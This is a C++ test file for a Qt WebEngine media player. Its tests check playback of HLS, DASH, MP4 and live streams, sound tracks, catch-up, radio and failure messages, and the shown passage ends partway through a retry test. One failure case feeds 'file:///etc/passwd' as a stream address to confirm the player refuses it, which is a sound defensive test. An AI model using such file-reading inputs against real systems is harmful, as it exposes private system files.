// The player in a real engine against ffmpeg-made streams on loopback servers that send no CORS
// headers: what plays, what fails and how it says so, a stall it comes back from, a channel that
// is a web page, and the scheme's refusal to fetch for pages of other origins.
#include <gtest/gtest.h>

#include <QBuffer>
#include <QCoreApplication>
#include <QElapsedTimer>
#include <QEventLoop>
#include <QImage>
#include <QMouseEvent>
#include <QRect>
#include <QTimer>
#include <QVariantMap>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineView>
#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <memory>
#include <set>
#include <string>
#include <thread>
#include <vector>

#include "browser/browser_host.h"
#include "guide/catchup.h"
#include "guide/guide_time.h"
#include "player/stream_fetch.h"
#include "player/stream_player.h"
#include "support/live_server.h"
#include "support/loopback_server.h"
#include "support/media_server.h"
#include "support/radio_server.h"

namespace qelvu {
namespace {

// The engine fixes its schemes when the application starts, which the test main does.
const bool kSchemeRegistered = (RegisterPlayerScheme(), true);

using namespace std::chrono_literals;
using test::TMediaServer;

bool WaitUntil(const std::function<bool()>& done, int limit_ms) {
  QElapsedTimer guard;
  guard.start();
  while (!done()) {
    if (guard.elapsed() > limit_ms) return false;
    QEventLoop loop;
    QTimer::singleShot(50, &loop, &QEventLoop::quit);
    loop.exec();
  }
  return true;
}

std::string Text(const QVariant& value) { return value.toString().toStdString(); }

std::string Describe(const QVariantMap& state) {
  std::string text;
  for (auto it = state.begin(); it != state.end(); ++it) {
    text += it.key().toStdString() + "=" + it.value().toString().toStdString() + " ";
  }
  return text;
}

// The streams, made once for the whole program: 6 s of HLS and MP4, an MP4 with its index at the
// end, a playlist whose segments live on another server, a web page and bytes that are no media
// at all.
class PlayerTest : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    ASSERT_TRUE(kSchemeRegistered);
    media_ = std::filesystem::temp_directory_path() /
             ("qelvu-player-media-" + std::to_string(::getpid()));
    std::filesystem::create_directories(media_);
    // What the player keeps of live channels stays in the test's own folder.
    ::setenv("XDG_CACHE_HOME", (media_ / "cache").c_str(), 1);
    test::MakeTestMedia(media_, 6);
    test::MakeIndexAtEndMp4(media_ / "tail.mp4");
    test::MakeStreamForms(media_, 6);
    test::MakeRadioMp3(media_ / "radio.mp3", 10);
    test::MakeTwoLanguageStream(media_, 6);
    std::ofstream(media_ / "page.html") << "<html><body>a channel's own page</body></html>";
    std::ofstream(media_ / "noise.bin") << std::string(4096, '\x5a');
  }
  static void TearDownTestSuite() { std::filesystem::remove_all(media_); }

  PlayerTest() : player_(*view_.page()->profile()) {
    TStreamPlayer::AllowPlaybackWithoutGesture(*view_.page());
    view_.resize(640, 360);
    view_.show();
  }

  // The playlist of the HLS stream with every segment's address made absolute on `host`.
  static void WriteCrossHostPlaylist(const TMediaServer& host) {
    std::ifstream in(media_ / "hls" / "index.m3u8");
    std::ofstream out(media_ / "cross.m3u8");
    for (std::string line; std::getline(in, line);) {
      out << (line.ends_with(".ts") ? host.Url("/hls/" + line) : line) << "\n";
    }
  }

  // Loads the player page of `url` and waits until it is there, so that no state of the page
  // before is read for its own.
  void Play(const std::string& url, TRequestOptions options = {}, const QString& logo = {}) {
    Play(TPlaylistEntry{"演示频道", "演示直播", url, options}, logo);
  }
  void Play(const TPlaylistEntry& entry, const QString& logo = {}) {
    WaitForLoad([&] { view_.load(player_.PageUrl(entry, logo)); });
  }
  // Does `action` and waits until the page it loads is there.
  void WaitForLoad(const std::function<void()>& action) {
    bool loaded = false;
    const QMetaObject::Connection connection =
        QObject::connect(view_.page(), &QWebEnginePage::loadFinished, [&](bool) { loaded = true; });
    action();
    EXPECT_TRUE(WaitUntil([&] { return loaded; }, 20000));
    QObject::disconnect(connection);
  }

  QVariant Eval(const QString& script) {
    QVariant result;
    bool done = false;
    view_.page()->runJavaScript(script, [&](const QVariant& value) {
      result = value;
      done = true;
    });
    WaitUntil([&] { return done; }, 10000);
    return result;
  }

  QVariantMap State() {
    return Eval(QStringLiteral("window.qelvuPlayer ? window.qelvuPlayer.state() : null")).toMap();
  }

  // Waits until the page shows decoded frames and its time has passed `seconds`, or fails.
  QVariantMap WaitForPlayback(double seconds) {
    QVariantMap state;
    WaitUntil(
        [&] {
          state = State();
          return !state.value("failure").toString().isEmpty() ||
                 (state.value("decodedFrames").toInt() > 0 &&
                  state.value("currentTime").toDouble() > seconds);
        },
        40000);
    return state;
  }

  QVariantMap WaitForFailure() {
    QVariantMap state;
    WaitUntil([&] { return !(state = State()).value("failure").toString().isEmpty(); }, 40000);
    return state;
  }

  static inline std::filesystem::path media_;
  QWebEngineView view_;
  TStreamPlayer player_;
};

TEST_F(PlayerTest, PlaysHlsAndProgressiveMediaFromPickyServers) {
  TMediaServer segments(media_);
  WriteCrossHostPlaylist(segments);
  struct Case {
    const char* what;
    std::string path;
    TRequestOptions options;
    std::function<void(TMediaServer&)> rule;
    const char* mode;
  };
  const Case cases[] = {
      {"HLS", "/hls/index.m3u8", {}, nullptr, "hls"},
      {"HLS behind a redirect, relative segments",
       "/live",
       {},
       [](TMediaServer& s) { s.Redirect("/live", "/hls/index.m3u8"); },
       "hls"},
      {"MP4", "/clip.mp4", {}, nullptr, "progressive"},
      // Paced, so that the engine must ask for the index rather than read its way to it.
      {"MP4 with its index at the end",
       "/tail.mp4",
       {},
       [](TMediaServer& s) { s.Pace(2 << 20); },
       "progressive"},
      {"MP4 with its index at the end, server without ranges",
       "/tail.mp4",
       {},
       [](TMediaServer& s) { s.IgnoreRanges(); },
       "progressive"},
      {"server that answers one User-Agent",
       "/hls/index.m3u8",
       {"QelvuTestAgent/1.0", ""},
       [](TMediaServer& s) { s.RequireUserAgent("QelvuTestAgent/1.0"); },
       "hls"},
      {"server that needs the Referer",
       "/clip.mp4",
       {"", "http://portal.example/tv"},
       [](TMediaServer& s) { s.RequireReferer("http://portal.example/tv"); },
       "progressive"},
      {"segments on another host", "/cross.m3u8", {}, nullptr, "hls"},
      // A cookie is not bound to a port: the other port's segments get it too.
      {"segments on another port, from a server that needs the Origin and the Cookie",
       "/cross.m3u8",
       {"", "", "http://portal.example", "sid=1; lang=zh"},
       [](TMediaServer& s) {
         s.RequireOrigin("http://portal.example");
         s.RequireCookie("sid=1; lang=zh");
       },
       "hls"},
      {"DASH", "/dash/index.mpd", {}, nullptr, "dash"},
      {"DASH behind a redirect, from a server that answers one User-Agent",
       "/tv.mpd",
       {"QelvuTestAgent/1.0", ""},
       [](TMediaServer& s) {
         s.Redirect("/tv.mpd", "/dash/index.mpd");
         s.RequireUserAgent("QelvuTestAgent/1.0");
       },
       "dash"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    TMediaServer server(media_);
    if (c.rule) c.rule(server);
    const size_t segment_requests = segments.Requests().size();
    Play(server.Url(c.path), c.options);

    const QVariantMap state = WaitForPlayback(1.5);
    EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
    EXPECT_EQ(Text(state.value("mode")), c.mode) << Describe(state);
    EXPECT_GT(state.value("decodedFrames").toInt(), 0) << Describe(state);
    EXPECT_GT(state.value("currentTime").toDouble(), 1.5) << Describe(state);
    EXPECT_EQ(Text(state.value("status")), "");
    EXPECT_FALSE(Eval("document.getElementById('video').muted").toBool());
    for (const TMediaServer::TRequest& request : server.Requests()) {
      if (!c.options.user_agent.empty()) {
        EXPECT_EQ(request.user_agent, c.options.user_agent);
      }
      if (!c.options.referer.empty()) {
        EXPECT_EQ(request.referer, c.options.referer);
      }
    }
    if (c.path == "/cross.m3u8") {
      const std::vector<TMediaServer::TRequest> sent = segments.Requests();
      EXPECT_GT(sent.size(), segment_requests);
      for (size_t i = segment_requests; i < sent.size(); ++i) {
        EXPECT_EQ(sent[i].origin, c.options.origin);
        EXPECT_EQ(sent[i].cookie, c.options.cookie);
      }
    }
    if (c.path == "/tail.mp4") {
      // The engine went for the index before it played.
      bool asked_for_the_end = false;
      for (const TMediaServer::TRequest& request : server.Requests()) {
        asked_for_the_end |= request.range.starts_with("bytes=") && request.range != "bytes=0-";
      }
      EXPECT_TRUE(asked_for_the_end);
    }
  }
  EXPECT_EQ(Text(Eval("document.getElementById('caption').textContent")), "演示频道");
}

// Continuous streams as gateways and live sites send them: at real-time rate, with no length
// and no end, told apart by their type, or by their first bytes when the type says nothing.
TEST_F(PlayerTest, PlaysContinuousTsAndFlvAsTheyArrive) {
  test::TLiveServer server;
  const std::filesystem::path clip = media_ / "clip.mp4";
  struct Case {
    const char* what;
    std::string path;
    const char* type;
    const char* format;
  };
  const Case cases[] = {
      {"TS from a multicast gateway", "/rtp/239.3.1.241:8000", "video/mp2t", "mpegts"},
      {"FLV from a live site", "/live/channel.flv", "video/x-flv", "flv"},
      {"TS told by its sync bytes", "/channel/1", "application/octet-stream", "mpegts"},
      {"FLV told by its header", "/channel/2", "application/octet-stream", "flv"},
  };
  for (const Case& c : cases) server.Serve(c.path, c.type, test::LoopedSource(clip, c.format));
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const size_t requests = server.Requests().size();
    Play(server.Url(c.path), {"GatewayAgent/3", ""});

    QVariantMap state = WaitForPlayback(1.5);
    EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
    EXPECT_EQ(Text(state.value("mode")), "live") << Describe(state);
    EXPECT_GT(state.value("decodedFrames").toInt(), 0) << Describe(state);
    // Time goes on past what the page had when it started: the stream keeps coming.
    const double seen = state.value("currentTime").toDouble();
    EXPECT_TRUE(WaitUntil(
        [&] { return (state = State()).value("currentTime").toDouble() > seen + 1.0; }, 20000))
        << Describe(state);
    EXPECT_GT(state.value("decodedFrames").toInt(), 25) << Describe(state);
    const std::vector<test::TLiveServer::TRequest> sent = server.Requests();
    ASSERT_GT(sent.size(), requests);
    for (size_t i = requests; i < sent.size(); ++i) {
      EXPECT_EQ(sent[i].path, c.path);
      EXPECT_EQ(sent[i].user_agent, "GatewayAgent/3");
    }
    // The page asked once to learn what the stream is and once to play it, and left the
    // first: only the stream that plays is sent.
    EXPECT_TRUE(WaitUntil([&] { return server.Sending() == 1; }, 20000)) << server.Sending();
  }
  // Leaving the channel ends its stream at the server.
  view_.load(QUrl(QStringLiteral("about:blank")));
  EXPECT_TRUE(WaitUntil([&] { return server.Sending() == 0; }, 20000)) << server.Sending();
}

// A channel in two languages offers both sound tracks by the names the stream gives them (or its
// languages' names) and plays the one chosen: HLS fetches the other rendition, a transport stream
// (whose first sound track is all mpegts.js plays) starts over with the chosen one first.
TEST_F(PlayerTest, OffersTheSoundTracksAndPlaysTheOneChosen) {
  TMediaServer files(media_);
  test::TLiveServer live;
  live.Serve("/rtp/239.1.1.1:5000", "video/mp2t",
             {"-stream_loop", "-1", "-i", (media_ / "dual.ts").string(), "-map", "0", "-c", "copy",
              "-f", "mpegts"});
  struct Case {
    const char* what;
    std::string url;
    // The first track's name as shown.
    const char* first;
  };
  const Case cases[] = {
      {"HLS renditions", files.Url("/dual/master.m3u8"), "粤语"},
      {"TS audio pids", live.Url("/rtp/239.1.1.1:5000"), ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Play(c.url);
    QVariantMap state = WaitForPlayback(1.0);
    ASSERT_EQ(Text(state.value("failure")), "") << Describe(state);
    ASSERT_TRUE(WaitUntil(
        [&] { return (state = State()).value("audioTracks").toList().size() == 2; }, 20000))
        << Describe(state);
    const QVariantList names = state.value("audioTracks").toList();
    for (const QVariant& name : names) {
      // Named, and by no muxer's placeholder, code or number.
      EXPECT_FALSE(name.toString().isEmpty());
      EXPECT_FALSE(name.toString().contains(QStringLiteral("audio_"))) << Text(name);
      EXPECT_FALSE(name.toString().contains(QStringLiteral("音轨"))) << Text(name);
      EXPECT_NE(name.toString(), QStringLiteral("cmn"));
    }
    if (*c.first) {
      EXPECT_EQ(Text(names[0]), c.first);
    }
    EXPECT_NE(names[0], names[1]);
    EXPECT_EQ(state.value("audioTrack").toInt(), 0);

    const size_t files_asked = files.Requests().size();
    const size_t live_asked = live.Requests().size();
    Eval(QStringLiteral("window.qelvuPlayer.chooseAudio(1)"));
    EXPECT_TRUE(
        WaitUntil([&] { return (state = State()).value("audioTrack").toInt() == 1; }, 10000))
        << Describe(state);
    // It plays on, with the other sound.
    state = WaitForPlayback(0.5);
    EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
    const double seen = state.value("currentTime").toDouble();
    EXPECT_TRUE(WaitUntil(
        [&] { return (state = State()).value("currentTime").toDouble() > seen + 1.0; }, 20000))
        << Describe(state);
    EXPECT_EQ(state.value("audioTrack").toInt(), 1) << Describe(state);
    if (c.url.find("m3u8") != std::string::npos) {
      const std::vector<TMediaServer::TRequest> sent = files.Requests();
      EXPECT_TRUE(std::any_of(sent.begin() + files_asked, sent.end(), [](const auto& request) {
        return request.path.starts_with("/dual/cmn");
      }));
    } else {
      EXPECT_GT(live.Requests().size(), live_asked);
    }
  }
}

TEST_F(PlayerTest, CaptionShowsTheLogoTheProgramDrewAndNothingElse) {
  QImage logo(16, 16, QImage::Format_RGB32);
  logo.fill(Qt::green);
  QByteArray png;
  QBuffer buffer(&png);
  buffer.open(QIODevice::WriteOnly);
  logo.save(&buffer, "PNG");
  const TMediaServer server(media_);
  const std::pair<QString, int> cases[] = {
      {"data:image/png;base64," + QString::fromLatin1(png.toBase64()), 16},
      // A playlist's address never reaches the page as a picture to load.
      {QString::fromStdString(server.Url("/noise.bin")), 0},
      {"", 0},
  };
  for (const auto& [url, width] : cases) {
    Play(server.Url("/clip.mp4"), {}, url);
    EXPECT_TRUE(WaitUntil(
        [&] {
          return Eval("(document.querySelector('#caption img') || {naturalWidth: 0}).naturalWidth")
                     .toInt() == width;
        },
        10000))
        << url.left(40).toStdString();
    EXPECT_EQ(Text(Eval("document.getElementById('caption').textContent")), "演示频道");
  }
}

// A past programme from an archive that answers only the times it keeps: the right `playseek`
// plays with its position bar, a wrong one is refused where the eye is; "返回直播" and Escape
// play the live stream in the same pane.
TEST_F(PlayerTest, CatchupPlaysThePastAndGoesBackToLive) {
  const char* const zone = std::getenv("TZ");
  const std::string saved_zone = zone ? zone : "";
  setenv("TZ", "CST-8", 1);
  tzset();
  TMediaServer archive(media_);
  archive.RequireQuery("/hls/index.m3u8", "playseek=20240703200000-20240703204500");
  TChannelTags tags;
  tags.catchup = "append";
  tags.catchup_source = "?playseek=${(b)yyyyMMddHHmmss}-${(e)yyyyMMddHHmmss}";
  const int64_t start = UtcSeconds(2024, 7, 3, 12, 0, 0);
  const std::string live = archive.Url("/clip.mp4");
  const auto past = [&](int64_t from, int64_t to) {
    TPlaylistEntry entry{
        "演示频道",
        "演示直播",
        CatchupUrl(archive.Url("/hls/index.m3u8"), tags, {from, to}, start + 7200).value_or("none"),
        {}};
    entry.programme = "回看：新闻 2024-07-03 20:00";
    entry.catchup = {live, from, to, ""};
    return entry;
  };
  const char* const kBackToLive[] = {
      "document.getElementById('live').click(); 1",
      "document.dispatchEvent(new KeyboardEvent('keydown', {key: 'Escape'})); 1"};
  for (const char* back : kBackToLive) {
    SCOPED_TRACE(back);
    Play(past(start, start + 2700));
    QVariantMap state = WaitForPlayback(1.0);
    EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
    EXPECT_EQ(Text(Eval("document.getElementById('caption').textContent")),
              "演示频道回看：新闻 2024-07-03 20:00");
    EXPECT_EQ(Text(Eval("document.getElementById('catchup-title').textContent")),
              "回看：新闻 2024-07-03 20:00");
    EXPECT_EQ(Text(Eval("document.getElementById('live').textContent")), "返回直播");
    // The archive's own length once it tells it, and the bar following the time.
    EXPECT_EQ(Eval("Number(document.getElementById('position').max)").toInt(), 6);
    EXPECT_GT(Eval("Number(document.getElementById('position').value)").toDouble(), 0.5);

    WaitForLoad([&] { Eval(QString::fromLatin1(back)); });
    EXPECT_EQ(Text(Eval("new URLSearchParams(location.search).get('url')")), live);
    state = WaitForPlayback(0.5);
    EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
    EXPECT_EQ(Text(state.value("mode")), "progressive") << Describe(state);
    EXPECT_FALSE(Eval("document.getElementById('catchup') !== null").toBool());
  }

  // Times the archive does not keep.
  Play(past(start + 3600, start + 5400));
  const QVariantMap state = WaitForFailure();
  EXPECT_EQ(Text(state.value("failure")), "回看不可用：服务器返回 404（未找到）")
      << Describe(state);
  EXPECT_EQ(Text(Eval("document.getElementById('caption').textContent")),
            "回看不可用：服务器返回 404（未找到）");
  EXPECT_FALSE(Eval("document.getElementById('caption').classList.contains('hidden')").toBool());
  if (zone) {
    setenv("TZ", saved_zone.c_str(), 1);
  } else {
    unsetenv("TZ");
  }
  tzset();
}

// In the program's window (its host answers the page's asks) "返回直播" and Escape ask the host
// instead of leaving the page; at the programme's end the page says so in place of the last
// picture and offers the next programme and the live stream, each an ask of its own.
TEST_F(PlayerTest, AHostedCatchupAsksItsHostAndOffersWhatComesAfterItsEnd) {
  TMediaServer archive(media_);
  player_.SetHostAnswersAsks(true);
  TPlaylistEntry entry{"演示频道", "演示直播", archive.Url("/hls/index.m3u8"), {}};
  entry.programme = "回看：新闻 2024-07-03 20:00";
  entry.catchup = {archive.Url("/clip.mp4"), 1720008000, 1720010700, "天气预报"};
  Play(entry);
  QVariantMap state = WaitForPlayback(0.5);
  ASSERT_EQ(Text(state.value("failure")), "") << Describe(state);
  const QUrl page = view_.url();
  const auto asked = [&](int asks, const char* what) {
    QVariantMap now;
    EXPECT_TRUE(WaitUntil([&] { return (now = State()).value("asks").toInt() == asks; }, 5000))
        << Describe(now);
    EXPECT_EQ(Text(now.value("asked")), what) << Describe(now);
  };
  Eval("document.getElementById('live').click(); 1");
  asked(1, "live");
  Eval("document.dispatchEvent(new KeyboardEvent('keydown', {key: 'Escape'})); 1");
  asked(2, "live");
  EXPECT_EQ(view_.url(), page);

  EXPECT_TRUE(WaitUntil([&] { return (state = State()).value("ended").toBool(); }, 40000))
      << Describe(state);
  EXPECT_EQ(Text(state.value("status")), "播放结束");
  EXPECT_EQ(Text(state.value("failure")), "");
  EXPECT_FALSE(state.value("canRetry").toBool());
  // No last picture: the video holds nothing any more.
  EXPECT_EQ(Eval("document.getElementById('video').videoWidth").toInt(), 0);
  EXPECT_TRUE(Eval("document.getElementById('offers').getClientRects().length > 0").toBool());
  EXPECT_EQ(Text(Eval("document.getElementById('next').textContent")), "下一个节目：天气预报");
  Eval("document.getElementById('next').click(); 1");
  asked(3, "next");
  Eval("document.getElementById('ended-live').click(); 1");
  asked(4, "live");
  EXPECT_EQ(view_.url(), page);

  // Without a next programme the end offers the live stream alone.
  entry.catchup.next_title.clear();
  Play(entry);
  EXPECT_TRUE(WaitUntil([&] { return (state = State()).value("ended").toBool(); }, 40000))
      << Describe(state);
  EXPECT_TRUE(Eval("document.getElementById('next') === null").toBool());
  EXPECT_TRUE(Eval("document.getElementById('ended-live').getClientRects().length > 0").toBool());
}

// Paused, the page says so over the picture or on the face of sound alone; a file or a stream
// played to its end says "播放结束" instead of standing on its last picture, and plays again.
TEST_F(PlayerTest, PauseAndTheEndShowWhereThePlayerStands) {
  TMediaServer server(media_);
  struct Case {
    const char* path;
    bool picture;
  };
  const Case cases[] = {{"/clip.mp4", true}, {"/audio/index.m3u8", false}};
  const auto shown = [&](const char* selector) {
    return Eval(QStringLiteral("(function () {"
                               "  const e = document.querySelector('%1');"
                               "  return !!e && e.getClientRects().length > 0;"
                               "})()")
                    .arg(QLatin1String(selector)))
        .toBool();
  };
  // Sound alone decodes no frames: its time tells.
  const auto playing = [&] {
    QVariantMap state;
    WaitUntil(
        [&] {
          state = State();
          return !state.value("failure").toString().isEmpty() ||
                 state.value("currentTime").toDouble() > 0.5;
        },
        40000);
    return state;
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.path);
    Play(server.Url(c.path));
    QVariantMap state = playing();
    ASSERT_EQ(Text(state.value("failure")), "") << Describe(state);
    EXPECT_FALSE(shown("#paused"));

    Eval("document.getElementById('video').pause(); 1");
    EXPECT_TRUE(WaitUntil([&] { return shown(c.picture ? "#paused" : "#audio-face"); }, 5000));
    if (c.picture) {
      EXPECT_EQ(Text(Eval("document.getElementById('paused').textContent")), "已暂停");
    } else {
      EXPECT_FALSE(shown("#paused"));
      EXPECT_EQ(Text(Eval("document.querySelector('#audio-face .playing').textContent")), "已暂停");
    }
    Eval("document.getElementById('video').play(); 1");
    EXPECT_TRUE(WaitUntil([&] { return !shown("#paused"); }, 5000));
    if (!c.picture) {
      EXPECT_EQ(Text(Eval("document.querySelector('#audio-face .playing').textContent")),
                "正在播放（仅音频）");
    }

    EXPECT_TRUE(WaitUntil([&] { return (state = State()).value("ended").toBool(); }, 40000))
        << Describe(state);
    EXPECT_EQ(Text(state.value("status")), "播放结束");
    EXPECT_EQ(Text(state.value("failure")), "");
    EXPECT_FALSE(shown("#paused"));
    EXPECT_FALSE(shown("#audio-face"));
    EXPECT_EQ(Text(Eval("document.getElementById('retry').textContent")), "重新播放");
    Eval("document.getElementById('retry').click(); 1");
    state = playing();
    EXPECT_GT(state.value("currentTime").toDouble(), 0.5) << Describe(state);
    EXPECT_FALSE(state.value("ended").toBool());
    EXPECT_EQ(Text(Eval("document.getElementById('retry').textContent")), "重试");
  }
}

// A stream of sound alone shows the channel, that it plays, and a level that follows the sound.
TEST_F(PlayerTest, SoundAloneShowsItsFaceWithAMovingLevel) {
  TMediaServer server(media_);
  Play(server.Url("/audio/index.m3u8"));
  QVariantMap state;
  WaitUntil(
      [&] {
        state = State();
        return !state.value("failure").toString().isEmpty() ||
               state.value("currentTime").toDouble() > 1.0;
      },
      40000);
  EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
  EXPECT_TRUE(state.value("audioOnly").toBool()) << Describe(state);
  EXPECT_EQ(Text(state.value("status")), "");
  EXPECT_EQ(Text(Eval("document.querySelector('#audio-face .name').textContent")), "演示频道");
  EXPECT_EQ(Text(Eval("document.querySelector('#audio-face .playing').textContent")),
            "正在播放（仅音频）");
  // The tone swells and falls twice a second: the level reads differently across a second.
  std::set<int> levels;
  int rounds = 0;
  WaitUntil(
      [&] {
        levels.insert(static_cast<int>(State().value("level").toDouble() * 100));
        return ++rounds >= 20;
      },
      20000);
  EXPECT_GE(levels.size(), 3u);
  EXPECT_GT(*levels.rbegin(), 5);

  // A stream with pictures shows none of it.
  Play(server.Url("/hls/index.m3u8"));
  state = WaitForPlayback(1.0);
  EXPECT_FALSE(state.value("audioOnly").toBool()) << Describe(state);
}

// An endless station plays on for as long as one listens, and its face follows the title it
// sends.
TEST_F(PlayerTest, RadioPlaysOnAndShowsTheTitleAsItChanges) {
  for (const bool shoutcast : {false, true}) {
    SCOPED_TRACE(shoutcast ? "SHOUTcast" : "Icecast");
    test::TRadioServer station(media_ / "radio.mp3", 8000, shoutcast);
    station.SetTitle("晚间音乐 - 第一首");
    Play(station.Url("/stream"));
    QVariantMap state;
    const auto wait_for = [&](const char* title, double seconds) {
      return WaitUntil(
          [&] {
            state = State();
            return !state.value("failure").toString().isEmpty() ||
                   (Text(state.value("title")) == title &&
                    state.value("currentTime").toDouble() > seconds);
          },
          40000);
    };
    wait_for("晚间音乐 - 第一首", 1.0);
    EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
    EXPECT_EQ(Text(state.value("mode")), "radio") << Describe(state);
    EXPECT_TRUE(state.value("audioOnly").toBool()) << Describe(state);
    EXPECT_EQ(Text(Eval("document.querySelector('#audio-face .title').textContent")),
              "晚间音乐 - 第一首");

    station.SetTitle("Night Music - Second Song");
    // Well past the first chunks the page once took for the whole stream.
    wait_for("Night Music - Second Song", 8.0);
    EXPECT_EQ(Text(state.value("failure")), "") << Describe(state);
    EXPECT_EQ(Text(state.value("title")), "Night Music - Second Song") << Describe(state);
    EXPECT_GT(state.value("currentTime").toDouble(), 8.0) << Describe(state);
    EXPECT_GT(state.value("level").toDouble(), 0.0) << Describe(state);
    const std::vector<test::TRadioServer::TRequest> requests = station.Requests();
    ASSERT_FALSE(requests.empty());
    EXPECT_TRUE(requests.back().icy);
  }
}

// What the engine cannot play says what it is, fetches nothing, and hands the channel to an
// external player only when the user clicks.
TEST_F(PlayerTest, WhatOnlyAnExternalPlayerPlaysSaysSoAndHandsItOn) {
  TMediaServer server(media_);
  test::TLoopbackServer listener;  // where the foreign addresses point
  const std::string port = std::to_string(listener.Port());
  std::vector<TExternalTarget> opened;
  player_.SetOpenExternally([&](const TExternalTarget& target) { opened.push_back(target); });
  const char* hevc = "此频道为 H.265/HEVC 视频，内置播放器无法解码";
  struct Case {
    std::string url;
    const char* says;
  };
  const Case cases[] = {
      {"rtmp://127.0.0.1:" + port + "/live/stream", "RTMP 地址无法在内置播放器中播放"},
      {"RTSP://127.0.0.1:" + port + "/ch1", "RTSP 地址无法在内置播放器中播放"},
      {"udp://@127.0.0.1:" + port, "UDP 地址无法在内置播放器中播放"},
      {"rtp://127.0.0.1:" + port, "RTP 地址无法在内置播放器中播放"},
      {server.Url("/hevc/master.m3u8"), hevc},
      {server.Url("/hevc/index.mpd"), hevc},
      {server.Url("/hevc/clip.mp4"), hevc},
      {server.Url("/hevc/ts.m3u8"), hevc},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.url);
    Play(c.url, {"QelvuTestAgent/1.0", "http://portal.example/tv"});
    const QVariantMap state = WaitForFailure();
    EXPECT_EQ(Text(state.value("failure")), c.says) << Describe(state);
    EXPECT_EQ(Text(state.value("status")), c.says);
    EXPECT_TRUE(state.value("canOpenExternally").toBool());
    EXPECT_FALSE(state.value("canRetry").toBool());
    EXPECT_EQ(Text(Eval("document.getElementById('external').textContent")), "用外部播放器打开");
  }
  EXPECT_EQ(listener.AcceptedConnections(), 0);

  // The page's own click does nothing; the user's hands the channel on with its options.
  Eval("document.getElementById('external').click(); 1");
  const QVariantList box =
      Eval(
          "(function () {"
          "  const r = document.getElementById('external').getBoundingClientRect();"
          "  return [r.x, r.y, r.width, r.height]; })()")
          .toList();
  ASSERT_EQ(box.size(), 4);
  const QRect button(box[0].toInt(), box[1].toInt(), box[2].toInt(), box[3].toInt());
  int rounds = 0;
  WaitUntil([&] { return ++rounds > 10; }, 5000);
  EXPECT_TRUE(opened.empty());
  QWidget* proxy = view_.focusProxy();
  for (QEvent::Type type : {QEvent::MouseButtonPress, QEvent::MouseButtonRelease}) {
    const QPointF at = button.center();
    QMouseEvent click(type, at, proxy->mapToGlobal(at), Qt::LeftButton,
                      type == QEvent::MouseButtonPress ? Qt::LeftButton : Qt::NoButton,
                      Qt::NoModifier);
    QCoreApplication::sendEvent(proxy, &click);
  }
  ASSERT_TRUE(WaitUntil([&] { return !opened.empty(); }, 10000));
  ASSERT_EQ(opened.size(), 1u);
  EXPECT_EQ(opened[0].url, server.Url("/hevc/ts.m3u8"));
  EXPECT_EQ(opened[0].user_agent, "QelvuTestAgent/1.0");
  EXPECT_EQ(opened[0].referer, "http://portal.example/tv");
}

// Each failure of the client reads as what happened, in plain words, with the client's own
// message below it and a way to try again.
TEST_F(PlayerTest, FailureSaysWhatHappenedAndOffersARetry) {
  TMediaServer picky(media_);
  picky.RequireUserAgent("OnlyThisAgent");
  TMediaServer plain(media_);
  uint16_t closed_port;
  {
    TMediaServer gone(media_);
    closed_port = gone.Port();
  }
  test::TFullBacklogListener silent;
  // A name the resolver refuses at once, without asking any server: one label over 63 bytes.
  const std::string unknown_host = std::string(64, 'a') + ".invalid";
  struct Case {
    std::string url;
    const char* failure;
    const char* detail;  // a part of it
  };
  const Case cases[] = {
      {plain.Url("/missing.m3u8"), "无法播放：服务器返回 404（未找到）", "HTTP 404 Not Found"},
      {plain.Url("/missing.mp4"), "无法播放：服务器返回 404（未找到）", "HTTP 404 Not Found"},
      {plain.Url("/gone/index.mpd"), "无法播放：服务器返回 404（未找到）", "HTTP 404 Not Found"},
      {plain.Url("/rtp/239.3.1.9:8000"), "无法播放：服务器返回 404（未找到）",
       "HTTP 404 Not Found"},
      {picky.Url("/hls/index.m3u8"), "无法播放：服务器返回 403（禁止访问）", "HTTP 403 Forbidden"},
      {"http://127.0.0.1:" + std::to_string(closed_port) + "/hls/index.m3u8",
       "无法播放：连接被拒绝", "Connection refused"},
      {"http://127.0.0.1:" + std::to_string(silent.Port()) + "/live.m3u8", "无法播放：连接超时",
       "Connect timed out"},
      {"http://" + unknown_host + "/live.m3u8", "无法播放：找不到服务器", "11001"},
      {plain.Url("/notes.txt"), "无法播放：不是可播放的媒体（text/plain）", ""},
      {plain.Url("/noise.bin"), "无法播放：不是可播放的媒体（application/octet-stream）", ""},
      {"file:///etc/passwd", "无法播放：不支持的地址", ""},
  };
  std::ofstream(media_ / "notes.txt") << "These are notes, not a stream.\n";
  // A DASH manifest whose segments are gone.
  std::filesystem::create_directories(media_ / "gone");
  std::filesystem::copy_file(media_ / "dash" / "index.mpd", media_ / "gone" / "index.mpd",
                             std::filesystem::copy_options::overwrite_existing);
  for (const Case& c : cases) {
    SCOPED_TRACE(c.url);
    Play(c.url);
    const QVariantMap state = WaitForFailure();
    EXPECT_EQ(Text(state.value("failure")), c.failure) << Describe(state);
    EXPECT_NE(Text(state.value("detail")).find(c.detail), std::string::npos) << Describe(state);
    EXPECT_EQ(Text(state.value("status")), c.failure);
    EXPECT_TRUE(state.value("canRetry").toBool());
  }

  // "重试" starts over in the same page, and plays what has come since.
  Play(plain.Url("/later.mp4"));
  EXPECT_EQ(Text(WaitForFailure().value("failure")), "无法播放：服务器返回 404（未找到）");
  std::filesystem::copy_file(media_ / "clip.mp4", media_ / "later.mp4",
                             std::filesystem::copy_options::overwrite_existing);
  EXPECT_EQ(Text(Eval("document.getElementById('retry').textContent")), "重试");
  Eval("document.getElementById('retry').click(); 1");
  const QVariantMap state = WaitForPlayback(1.0);
